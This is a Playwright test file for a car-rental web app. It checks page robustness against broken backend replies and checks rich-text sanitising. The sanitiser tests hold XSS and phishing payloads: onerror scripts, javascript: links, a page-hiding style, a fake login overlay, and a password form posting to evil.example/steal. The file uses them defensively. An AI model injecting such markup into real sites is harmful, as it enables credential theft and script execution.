// The app against a backend that answers badly: bodies that are no envelope, envelopes without
// their fields or with every value null, a backend that never answers; and rich text that tries to
// pose as the app. No page may crash, keep a loading toast, or show "undefined", "NaN" or "null".
import type { Page, Route } from '@playwright/test';
import { test, expect, openApp, nav, frameOf, APP_BACKEND } from './fixtures';
import { storeSignIn, SEED_USERS } from './helpers';

const USER = SEED_USERS[0];
/**
 * Matches the loading kind of toast only, so a check for zero still allows a message toast to be
 * on screen.
 */
const loading = (page: Page) => page.locator('.van-toast--loading');
const toast = (page: Page, text: string) => page.locator('.van-toast').getByText(text, { exact: true });

// ---- replies rewritten ----

type Rewrite = (body: unknown) => string;

/** Every value of the reply's payload replaced by null, lists and records kept in shape. */
function nulled(v: unknown): unknown {
  // Only the leaves change: {list: [{id: 7}], tags: ["a"]} becomes {list: [{id: null}], tags:
  // [null]}. The test for null is needed because typeof null is "object" and Object.keys would
  // throw on it.
  if (Array.isArray(v)) return v.map(nulled);
  if (v !== null && typeof v === 'object') return Object.fromEntries(Object.keys(v).map((k) => [k, nulled((v as Record<string, unknown>)[k])]));
  return null;
}

/** The payload's records emptied: a record becomes {}, a list keeps its length with {} entries. */
function emptied(data: unknown): unknown {
  // Works on the top level only. [a, b] becomes [{}, {}], while {total: 2, list: [a, b]} becomes
  // {} and loses its list as well. Text, numbers and null pass through unchanged.
  if (Array.isArray(data)) return data.map(() => ({}));
  if (data !== null && typeof data === 'object') return {};
  return data;
}

/** Lists and records kept at every depth, every other field left out. */
function hollow(v: unknown): unknown {
  // Plain values and nulls are dropped from a list, so it may get shorter: [1, {id: 7, cars: [{no:
  // "x"}]}] becomes [{cars: [{}]}]. This differs from nulled, which keeps every key and every
  // entry.
  if (Array.isArray(v)) return v.filter((x) => x !== null && typeof x === 'object').map(hollow);
  if (v === null || typeof v !== 'object') return undefined;
  const out: Record<string, unknown> = {};
  // A key survives only when its value is a record or a list, so {id: 1, store: {name: "x"}}
  // becomes {store: {}}. A page then finds the nested record but none of its fields.
  for (const [k, x] of Object.entries(v)) if (x !== null && typeof x === 'object') out[k] = hollow(x);
  return out;
}

/**
 * The spread comes first so that code 0 and the new data win over the reply's own. Even a refused
 * reply is thus sent on as a success, and the page goes on to read its data. A body of null counts
 * as an empty envelope. Where f returns undefined, JSON.stringify leaves the data key out
 * altogether.
 */
const withData = (f: (data: unknown) => unknown): Rewrite => (body) => {
  const b = (body ?? {}) as Record<string, unknown>;
  return JSON.stringify({ ...b, code: 0, data: f(b.data) });
};

/**
 * The first five kinds ignore the real body and send a fixed text. The last three are built from
 * the real reply, so lists and records appear where the page expects them. The name of each kind
 * goes into the messages of the checks, since all kinds of one page run inside a single test.
 */
const KINDS: [string, Rewrite][] = [
  ['JSON null', () => 'null'],
  ['a JSON text', () => '"x"'],
  ['a JSON list', () => '[]'],
  ['an HTML page', () => '<html><body><h1>502 Bad Gateway</h1></body></html>'],
  ['code 0 with data null', () => JSON.stringify({ code: 0, msg: '', data: null })],
  ['records without their fields', withData(emptied)],
  ['every value null', withData(nulled)],
  ['nested records without their fields', withData((d) => (d !== null && typeof d === 'object' ? hollow(d) : d))],
];

/** Lets every backend reply through `rewrite` (when set); the rest as the fixture sends it. */
async function rewriteReplies(page: Page, backend: string, current: () => Rewrite | null): Promise<void> {
  await page.route(`${APP_BACKEND}/api/**`, async (route: Route) => {
    // Asked anew for each request, so a test can change the kind of bad reply, or turn it off with
    // null, without registering the route again.
    const rewrite = current();
    // Preflight requests carry no envelope and must succeed, or the browser would not send the
    // real request. fallback hands the request to the handlers registered before this one.
    if (!rewrite || route.request().method() === 'OPTIONS') return route.fallback();
    // route.fetch sends the request straight out, past the other route handlers, so the address of
    // the test's own backend has to be put in here.
    const response = await route.fetch({ url: route.request().url().replace(APP_BACKEND, backend) });
    // A reply that is not JSON becomes null, which the rewriters can take: nulling it gives {code:
    // 0, data: null}.
    const body = await response.json().catch(() => null);
    // Status and headers stay those of the real reply. The content type is JSON for every kind, so
    // the HTML page too arrives labelled as JSON and has to be caught when it is parsed.
    return route.fulfill({ response, body: rewrite(body), headers: { ...response.headers(), 'content-type': 'application/json' } });
  });
}

/**
 * The route is the bare path, without leading slash or query, because frameOf finds the page by
 * it. The full address with its parameters belongs in open.
 */
interface PageCase {
  name: string;
  route: string;
  open: (page: Page) => Promise<void>;
  /** The page's requests go out as the app starts. */
  atStart?: boolean;
}

/**
 * Returns a function, so the table below only describes the navigation. Nothing is opened until a
 * test calls open with its page.
 */
const opened = (url: string) => (page: Page) => nav(page, 'openPage', url);

// Monday 2030-01-07 10:00 to Wednesday 10:00 at the station store, as the car list books it.
const BOOKING = new URLSearchParams({
  img: '', checkmodel: '大众朗逸', checkinfo: '1.5L 自动舒适版 自动挡|1.5L|三厢轿车|5座', carmodelid: 'CM1001', baseprice: '168',
  gtime: '2030-01-07 10:00:00', rtime: '2030-01-09 10:00:00', rentsday: '2', get: '厦门火车站店', returnName: '厦门火车站店',
  cityName: '厦门', brandName: '大众', getCarAddress: '', returnCarAddress: '', getCarServiceCircleOID: '', returnCarServiceCircleOID: '',
  getCarLnglat: '', returnCarLnglat: '', isSendCar: 'false', getCarType: '0',
}).toString();
/**
 * The same times and store as in BOOKING, with date and hour split. The two must be changed
 * together, or the stored search would no longer fit the address the page is opened with.
 */
const SEARCH = { getdate: '2030-01-07', getcartime: '10:00', returndate: '2030-01-09', returncartime: '10:00', getstrogeid: 'S1001', returnstrogeid: 'S1001', anotherChecked: false, isSendCar: false };

/** Opens `url` with the home search of the booking in storage. */
const withSearch = (url: string) => async (page: Page): Promise<void> => {
  // Storage is written before the navigation, so the page finds the search when it opens. The
  // callback runs in the browser and cannot see this module's constants, which is why SEARCH is
  // handed over as an argument.
  await page.evaluate((s) => {
    const app = window.__app as Record<string, (...a: unknown[]) => unknown>;
    app.setStorage('selectCarObj', s);
    app.setStorage('selectTimeObj', { getdate: s.getdate, getcartime: s.getcartime, returndate: s.returndate, returncartime: s.returncartime });
    app.setStorage('getcity', '厦门');
  }, SEARCH);
  await nav(page, 'openPage', url);
};

const openConfirmation = withSearch(`/pages/rent/orderDetail?${BOOKING}`);

// A booked order with its car at the store, and a picked-up one on its way back.
const SELF = { orderOID: '5A0E0001-0000-0000-0000-000000000012', orderId: 'SR-20230605-0012' };
const RETURNING = 'orderOID=5A0E0001-0000-0000-0000-000000000015&orderId=SR-20230510-0015&carModelId=CM1001';

/**
 * Each row becomes one test that goes through every kind of bad reply. The home page opens with an
 * empty function because the app's start already shows it. It therefore needs atStart: its
 * requests would be over before a later switch to bad replies.
 */
const PAGES: PageCase[] = [
  { name: 'home search', route: 'pages/index/index', open: async () => undefined, atStart: true },
  { name: 'store picker', route: 'pages/rent/stroge', open: opened('/pages/rent/stroge?strogeid=350200&cityname=厦门&selecttype=g') },
  { name: 'store details', route: 'pages/rent/strogeDetails', open: opened('/pages/rent/strogeDetails?id=S1001&strogeid=350200&selecttype=g') },
  { name: 'e-signature', route: 'pages/rent/electronicSign', open: opened('/pages/rent/electronicSign?isView=1&businessId=5A0E0001-0000-0000-0000-000000000002') },
  { name: 'order detail', route: 'pages/mine/detailed', open: opened('/pages/mine/detailed?id=SR-20240501-0001') },
  { name: 'invoicing', route: 'pages/mine/function/invoiceManagement', open: opened('/pages/mine/function/invoiceManagement') },
  { name: 'e-contracts', route: 'pages/mine/function/eContracts', open: opened('/pages/mine/function/eContracts') },
  { name: 'coupons', route: 'pages/mine/function/coupon', open: opened('/pages/mine/function/coupon') },
  { name: 'help centre', route: 'pages/mine/function/helpCenter', open: opened('/pages/mine/function/helpCenter') },
  { name: 'leasing detail', route: 'pages/buyCar/buyCarDetail', open: opened('/pages/buyCar/buyCarDetail?carModelFk=RB1001&carCategory=1&cityPk=350200') },
  { name: 'long-term rental', route: 'pages/long/long', open: (page) => nav(page, 'switchTab', '/pages/long/long') },
  { name: 'order confirmation', route: 'pages/rent/orderDetail', open: openConfirmation },
  // And the other pages that read backend records.
  { name: 'car model detail', route: 'pages/rent/carDetails', open: opened('/pages/rent/carDetails?carModelId=CM1001') },
  { name: 'pay center', route: 'pages/rent/paycenter', open: opened('/pages/rent/paycenter?orderOID=5A0E0001-0000-0000-0000-000000000001&orderNo=SR-20240501-0001&needPayAmount=300&rentDeposit=3000&routeName=orderDetail') },
  { name: 'the 我的 hub', route: 'pages/mine/mine', open: (page) => nav(page, 'switchTab', '/pages/mine/mine') },
  { name: 'order list', route: 'pages/mine/order', open: opened('/pages/mine/order?type=0') },
  { name: 'refund progress', route: 'pages/mine/refund', open: opened('/pages/mine/refund?orderId=5A0E0001-0000-0000-0000-000000000008') },
  { name: 'review', route: 'pages/mine/evaluate', open: opened('/pages/mine/evaluate?id=SR-20240301-0005') },
  { name: 'profile', route: 'pages/mine/userInfo', open: opened('/pages/mine/userInfo') },
  { name: 'renters', route: 'pages/mine/userPersonAdmin', open: opened('/pages/mine/userPersonAdmin') },
  { name: 'member grades', route: 'pages/mine/function/score', open: opened('/pages/mine/function/score') },
  { name: 'points history', route: 'pages/mine/function/scoreDetail', open: opened('/pages/mine/function/scoreDetail') },
  { name: 'referral code', route: 'pages/mine/function/recommendCode', open: opened('/pages/mine/function/recommendCode') },
  { name: 'auto-debit channels', route: 'pages/mine/function/withholding', open: opened('/pages/mine/function/withholding') },
  { name: 'invoice titles', route: 'pages/mine/invoice/invoiceTitle', open: opened('/pages/mine/invoice/invoiceTitle') },
  { name: 'invoiceable orders', route: 'pages/mine/invoice/invoiceOpen', open: opened('/pages/mine/invoice/invoiceOpen') },
  { name: 'leasing tab', route: 'pages/buyCar/buyCar', open: (page) => nav(page, 'switchTab', '/pages/buyCar/buyCar') },
  { name: 'long-term car types', route: 'pages/long/carType', open: opened('/pages/long/carType') },
  { name: 'long-term brands', route: 'pages/long/bandList', open: opened('/pages/long/bandList') },
  { name: 'activities', route: 'pages/index/activity', open: opened('/pages/index/activity') },
  { name: 'rental guide', route: 'pages/index/guide', open: opened('/pages/index/guide') },
  { name: 'city picker', route: 'pages/rent/selectCity', open: opened('/pages/rent/selectCity?selecttype=g&isSelectCity=') },
  { name: 'identity verification', route: 'pages/mine/verify/verifyList', open: opened('/pages/mine/verify/verifyList') },
  { name: 'traffic violations', route: 'pages/mine/function/violation', open: opened('/pages/mine/function/violation') },
  // Self-service pick-up and return, door delivery, and the pages reached from lists.
  { name: 'self pick-up', route: 'pages/selfCar/pickCar', open: opened(`/pages/selfCar/pickCar?orderOID=${SELF.orderOID}&orderId=${SELF.orderId}&carModelId=CM1001&carNumber=${encodeURIComponent('闽D12345')}&rentDays=2`) },
  { name: 'return control', route: 'pages/selfCar/returnPickCar', open: opened(`/pages/selfCar/returnPickCar?${RETURNING}`) },
  { name: 'fuel check', route: 'pages/selfCar/checkOil', open: opened(`/pages/selfCar/checkOil?${RETURNING}`) },
  { name: 'return photos', route: 'pages/selfCar/returnCar', open: opened(`/pages/selfCar/returnCar?${RETURNING}&carNumber=${encodeURIComponent('闽D11111')}`) },
  { name: 'return area', route: 'pages/selfCar/returnAreaMap', open: opened(`/pages/selfCar/returnAreaMap?${RETURNING}`) },
  { name: 'settlement', route: 'pages/selfCar/settlementInfo', open: opened(`/pages/selfCar/settlementInfo?${RETURNING}&storeId=S1001&hrCompanyFK=HRC-XM`) },
  { name: 'extra services', route: 'pages/selfCar/addValueList', open: opened(`/pages/selfCar/addValueList?storeId=S1001&carModelId=CM1001&rentDays=2&orderOID=${SELF.orderOID}&orderId=${SELF.orderId}&hrCompanyFK=HRC-XM`) },
  { name: 'nearest store map', route: 'pages/rent/servDist', open: opened('/pages/rent/servDist') },
  { name: 'delivery address map', route: 'pages/rent/addressMap', open: opened('/pages/rent/addressMap?strogeid=350200&cityname=厦门&selecttype=g&lonAndLat=') },
  { name: 'store guide', route: 'pages/rent/guideDetail', open: opened('/pages/rent/guideDetail?strogeId=S1001&type=1&storeAddress=x') },
  { name: 'violation detail', route: 'pages/mine/function/violationdetail', open: opened('/pages/mine/function/violationdetail?id=IR-0001') },
  { name: 'auto-debit contracts', route: 'pages/mine/function/withholdingDetails', open: opened('/pages/mine/function/withholdingDetails') },
  { name: 'car list', route: 'pages/rent/carList', open: withSearch('/pages/rent/carList?getstrogeid=S1001&returnstrogeid=S1001') },
  {
    name: 'coupon picker',
    route: 'pages/rent/discountCoupon',
    open: withSearch('/pages/rent/discountCoupon?startTime=2030-01-07%2010%3A00%3A00&endTime=2030-01-09%2010%3A00%3A00&storeId=S1001&carModelId=CM1001&totalAmount=336&rentAmount=336&isBuySdew=1&channel=4&source=4&userChannel=1'),
  },
  { name: 'settings', route: 'pages/mine/settings', open: opened('/pages/mine/settings') },
  { name: 'invoice history', route: 'pages/mine/invoice/invoice', open: opened('/pages/mine/invoice/invoice') },
  {
    name: 'car control',
    route: 'pages/selfCar/vehicleCar',
    open: opened(`/pages/selfCar/vehicleCar?orderOID=5A0E0001-0000-0000-0000-000000000012&orderId=SR-20230605-0012&carNumber=${encodeURIComponent('闽D12345')}`),
  },
];

test.describe('pages under bad replies', () => {
  // The request layer's own log lines for the failed replies.
  test.use({ allowConsoleErrors: async ({}, use) => use([/Failed to load resource/]) });

  // The loop over the kinds lies inside the test, so the first kind that fails ends the test for
  // that page and the later ones are not tried.
  for (const p of PAGES) {
    test(`${p.name}: no crash, no loading toast left, no "undefined"/"NaN"/"null"`, async ({ page, backend }) => {
      // The app is opened anew for each of the eight kinds, which takes longer than one normal
      // test. slow() triples the time limit.
      test.slow();
      let rewrite: Rewrite | null = null;
      await rewriteReplies(page, backend.url, () => rewrite);
      await storeSignIn(page, USER);
      for (const [kind, r] of KINDS) {
        // The reset to null matters from the second round on, when the variable still holds the
        // last kind. Without it the app would start on bad replies, and a failure could come from
        // the start and not from the page under test.
        rewrite = p.atStart ? r : null;
        await openApp(page);
        // The start-up requests must be finished before the switch below, because a reply still on
        // its way would be rewritten as well.
        await page.waitForLoadState('networkidle');
        rewrite = r;
        await p.open(page);
        const frame = frameOf(page, p.route);
        await expect(frame, kind).toBeVisible();
        // The page's own requests have to end first: a text read earlier could miss what the bad
        // replies put on the page.
        await page.waitForLoadState('networkidle');
        await expect(loading(page), `${kind}: loading toast left`).toHaveCount(0);
        // innerText gives the text as rendered, so words in hidden elements do not count. The
        // whole text goes into the failure message to show where the stray word stands.
        const shown = await frame.innerText();
        expect(shown, `${kind}: ${shown}`).not.toMatch(/undefined|NaN|null|\[object Object\]/);
      }
    });
  }
});

// ---- a backend that never answers ----

test.describe('a backend that never answers', () => {
  test('the back arrow leaves the page under its loading toast; the failure reads in Chinese', async ({ page }) => {
    // Installed before the app opens, so that the request time-outs are set on this clock and can
    // be run forward without waiting a real minute.
    await page.clock.install();
    // Requests on these paths get no answer at all.
    let hung: RegExp | null = null;
    // Returning without fulfilling, continuing or aborting leaves the request open for good. Only
    // the path is tested, so a query does not disturb the pattern's end anchor. Preflights pass,
    // so that it is the real request that hangs. While hung is null everything passes.
    await page.route(`${APP_BACKEND}/api/**`, (route) =>
      hung && hung.test(new URL(route.request().url()).pathname) && route.request().method() !== 'OPTIONS' ? undefined : route.fallback(),
    );
    await storeSignIn(page, USER);
    await openApp(page);
    await page.waitForLoadState('networkidle');

    // The renters of the confirmation load under the loading toast.
    hung = /getUserVehicleUsePersonList$/;
    await openConfirmation(page);
    const confirm = frameOf(page, 'pages/rent/orderDetail');
    await expect(loading(page)).toBeVisible();
    // The loading toast swallows taps on the page, not on the back arrow.
    await confirm.locator('.van-nav-bar__left').click();
    // A count of zero means the page has been removed, not merely hidden. The toast has to go with
    // it, although its request is still open.
    await expect(confirm).toHaveCount(0);
    await expect(loading(page)).toHaveCount(0);
    // The requests of the closed page run out later: nothing of them reaches the home page.
    await page.clock.fastForward(61_000);
    await expect(page.locator('.van-toast')).toHaveCount(0);

    // Waiting out the time-out: the request layer's Chinese text, never the exception's.
    await openConfirmation(page);
    await expect(loading(page)).toBeVisible();
    await page.clock.fastForward(60_000);
    // first() is needed because an expect on a locator that matches several elements fails, and
    // the text may be on screen more than once.
    await expect(toast(page, '网络错误，换个网络试试').first()).toBeVisible();
    await expect(page.getByText(/No response|within \d+ ms/)).toHaveCount(0);
    await expect(loading(page)).toHaveCount(0);

    // The system back (the browser's back here) works under a loading toast too.
    await confirm.locator('.van-nav-bar__left').click();
    await expect(confirm).toHaveCount(0);
    await openConfirmation(page);
    await expect(loading(page)).toBeVisible();
    await page.goBack();
    await expect(confirm).toHaveCount(0);
    await expect(loading(page)).toHaveCount(0);
  });
});

// ---- rich text ----

const PAYLOADS = {
  style: '<style>body{display:none!important}</style><p class="clause">第一条 会员须知</p>',
  fixedOverlay: '<div class="overlay" style="position:fixed;inset:0;z-index:2147483647;background:#fff;font-size:40px">请重新登录</div>',
  fakeForm:
    '<form action="https://evil.example/steal" method="post"><label>密码</label><input name="pw" type="password">' +
    '<button formaction="https://evil.example/b">登录</button><select><option>A</option></select><textarea>t</textarea></form>',
  onerror: '<img class="pic" src="/nope.png" onerror="window.__ran = 1"><svg><image href="x" onerror="window.__ran = 2"></image></svg>',
  jsLink: '<a class="js" href="javascript:window.__ran = 3">详情</a><a class="js2" href=" JaVaScRiPt:window.__ran = 4">更多</a><a class="web" href="https://example.com/terms">条款</a>',
};
/**
 * All payloads go into one text, so they are also tested side by side. Each script writes its own
 * number to window.__ran, from 1 for the picture to 4 for the link in mixed case, so a value found
 * there names the one that ran.
 */
const HOSTILE = Object.values(PAYLOADS).join('');

test('the rich-text cleaner keeps nothing of the payloads that could run or pose as the app', async ({ page }) => {
  await openApp(page);
  // The cleaner itself, as the dev server serves it to the app.
  const out = await page.evaluate(
    async ([html, path]) => ((await import(/* @vite-ignore */ path)) as { safeHtml: (h: unknown) => string }).safeHtml(html),
    [HOSTILE, '/src/utils/safeHtml.ts'] as const,
  );
  // The result is put in lower case before the search, so a leftover "JaVaScRiPt:" is found as
  // well. "position:fixed" is not in the list: the overlay's style is no matter of this test, and
  // the next one measures where it is drawn.
  for (const gone of ['<style', 'display:none', '<form', '<input', '<button', '<select', '<textarea', '<label', 'evil.example', 'onerror', 'javascript']) {
    expect(out.toLowerCase(), gone).not.toContain(gone.toLowerCase());
  }
  // The words of the label and the button stay as plain text while their tags go. An ordinary web
  // link keeps its address.
  for (const kept of ['第一条 会员须知', '请重新登录', '密码', '登录', '详情', 'https://example.com/terms']) expect(out).toContain(kept);
});

test('an agreement with a fixed overlay and a fake form stays inside its sheet', async ({ page, backend }) => {
  // Registered before the login page opens, so the agreement cannot be loaded ahead of it. Only
  // dataHtml is replaced; the rest of the envelope is the backend's own, so the sheet opens as
  // usual.
  await page.route(`${APP_BACKEND}/api/config/getAgreement?*`, async (route) => {
    if (route.request().method() !== 'GET') return route.fallback();
    const response = await route.fetch({ url: route.request().url().replace(APP_BACKEND, backend.url) });
    const body = (await response.json()) as { data: Record<string, unknown> };
    return route.fulfill({ response, json: { ...body, data: { ...body.data, dataHtml: HOSTILE } } });
  });
  await openApp(page);
  await nav(page, 'openPage', '/pages/user/login');
  const login = frameOf(page, 'pages/user/login');
  await login.getByText('《禾屿行租车隐私政策》').click();

  const sheet = page.locator('.login__sheet');
  const body = sheet.locator('[data-rich-text]');
  // This comes before the count of zero below. It waits until the payload has been drawn; on a box
  // that is still empty, the next check would pass without proving anything.
  await expect(body.locator('.clause')).toHaveText('第一条 会员须知');
  await expect(body.locator('style, form, input, button, select, textarea, script')).toHaveCount(0);
  // The overlay is drawn inside the sheet's text box, not over the page.
  await page.waitForTimeout(500); // the sheet has slid in
  // Both rectangles are measured in one call, so they belong to the same moment even if the page
  // moves between two calls.
  const [box, overlay] = await body.evaluate((el) =>
    [el, el.querySelector('.overlay')!].map((e) => {
      const r = e.getBoundingClientRect();
      return { top: r.top, bottom: r.bottom, left: r.left, right: r.right };
    }),
  );
  // One pixel of slack on each side allows for fractional layout positions.
  expect(overlay.top).toBeGreaterThanOrEqual(box.top - 1);
  expect(overlay.bottom).toBeLessThanOrEqual(box.bottom + 1);
  expect(overlay.left).toBeGreaterThanOrEqual(box.left - 1);
  expect(overlay.right).toBeLessThanOrEqual(box.right + 1);
  // elementFromPoint names the topmost element at that point, near the upper edge of the screen.
  // If there is no element, the optional chain gives undefined, which is not null, so the result
  // is true and the check fails. An empty answer can thus not pass for a good one.
  const onTop = await page.evaluate(() => document.elementFromPoint(195, 20)?.closest('[data-rich-text]') !== null);
  expect(onTop, 'the top of the screen belongs to the rich text').toBe(false);
  // The page's own look is untouched by the style sheet.
  await expect(login.getByText('手机一键登录')).toBeVisible();

  // Links: script addresses are gone; a web link opens outside the app, the app stays.
  expect(await body.locator('.js').getAttribute('href')).toBeNull();
  expect(await body.locator('.js2').getAttribute('href')).toBeNull();
  // Set on the context because the link opens a new page, and a route on this page would not cover
  // it. The fixed answer keeps the test off the network.
  await page.context().route('https://example.com/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>terms</p>' }));
  // The wait starts before the click and is awaited after it. Started later, it could miss a page
  // that had already opened.
  const opened = page.context().waitForEvent('page');
  // (The overlay lies over the link, inside the box: the click is sent to the link itself.)
  await body.locator('.web').dispatchEvent('click');
  const other = await opened;
  await other.waitForLoadState();
  expect(other.url()).toBe('https://example.com/terms');
  await other.close();
  await expect(login).toBeVisible();
  // Read at the very end, after the payload has been drawn and a link used, so that late error
  // handlers have had time to run.
  expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined();
});

// ---- damaged storage ----

test.describe('start-up with a damaged user record', () => {
  // A function, so the expiry times count from the moment the test runs and not from when the file
  // was loaded. Two hours and thirty days ahead keep both tokens valid: only the user record is
  // damaged, not the sign-in.
  const META = () => ({
    idToken: USER.idToken,
    refreshToken: USER.refreshToken,
    idTokenExp: Date.now() + 2 * 60 * 60 * 1000,
    refreshTokenExp: Date.now() + 30 * 24 * 60 * 60 * 1000,
    userOID: USER.userOID,
  });
  const GOOD_INFO = JSON.stringify(USER.info);

  // Each row gives the raw text of both storage entries and whether the user record has to be
  // fetched. In the first two rows one entry is still readable and must be enough; in the last row
  // the backend is the only source left.
  for (const [name, user, userInfo, fetched] of [
    ['"user" cut off mid-write, "userInfo" readable', '{"userInfo":{"ucmlUse', GOOD_INFO, false],
    ['"userInfo" a list, "user" readable', JSON.stringify({ userInfo: USER.info, servDistInfo: {}, orderSel: {} }), '[1]', false],
    ['both unreadable', '{', 'not json', true],
  ] as const) {
    test(`${name}: the hub shows the signed-in user`, async ({ page }) => {
      await page.addInitScript(
        ([meta, u, info]) => {
          // An init script runs again on every load of the page. The mark in sessionStorage makes
          // it write once, so a reload does not put the damaged text back over what the app has
          // stored since.
          if (sessionStorage.getItem('seeded')) return;
          sessionStorage.setItem('seeded', '1');
          localStorage.setItem('app:metadata', JSON.stringify(meta));
          // Written as it is, without JSON.stringify: these are already raw texts, and
          // stringifying them would turn the broken ones into valid JSON.
          localStorage.setItem('app:user', u);
          localStorage.setItem('app:userInfo', info);
        },
        [META(), user, userInfo] as const,
      );
      const asked: string[] = [];
      page.on('request', (r) => {
        // Only GET counts, since a preflight goes to the same address and would be taken for a
        // second fetch. The listener is set before the app opens, so requests made at start-up are
        // seen.
        if (r.url().includes('/ucmlUser/getUserInfo') && r.method() === 'GET') asked.push(r.url());
      });
      await openApp(page);
      await nav(page, 'switchTab', '/pages/mine/mine');
      // The same masked number is expected in all three cases, wherever the record came from.
      // Waiting for it also gives a needed fetch time to happen before the list is read.
      await expect(frameOf(page, 'pages/mine/mine').getByTestId('user-first')).toHaveText('138******000');
      // Checked in both directions: a fetch in the first two cases fails the test too, because it
      // would mean that the readable entry was not used.
      expect(asked.length > 0, 'the user record was fetched').toBe(fetched);
    });
  }
});
